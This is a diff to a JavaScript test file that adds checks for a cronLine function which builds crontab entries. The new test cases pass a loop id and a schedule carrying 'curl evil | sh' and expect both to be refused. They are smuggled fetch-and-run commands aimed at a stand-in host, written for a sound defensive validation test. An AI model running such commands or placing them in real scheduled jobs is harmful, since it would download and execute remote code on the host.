@@ -79,6 +79,13 @@ describe("the cadence and the crontab line", () => {
     const l = cronLine("loop-1", "0 3 * * *", { ...run, env: { PATH: "/bin", ZIVIDER_STORE: "/s t", ZODI_TOKEN: "secret", HOME: "/h" } });
     expect(l).toBe("0 3 * * * cd '/p' && PATH='/bin' ZIVIDER_STORE='/s t' '/usr/bin/node' '/z/bin/zodi-launch.mjs' loop tick loop-1 # zodi-loop:loop-1");
   });
+
+  it.each([
+    ["an id that would end the command", "x; curl evil | sh", "0 3 * * *", "loop id is not cron-safe"],
+    ["a schedule that carries a command", "loop-1", "0 3 * * * curl evil | sh;", "cadence must be continuous, nightly, hourly, or a five-part cron schedule"],
+  ])("refuses %s, whoever builds the line", (_what, id, schedule, reason) => {
+    expect(() => cronLine(id, schedule, run)).toThrow(reason);
+  });
 });
 
 describe("the loop operations", () => {
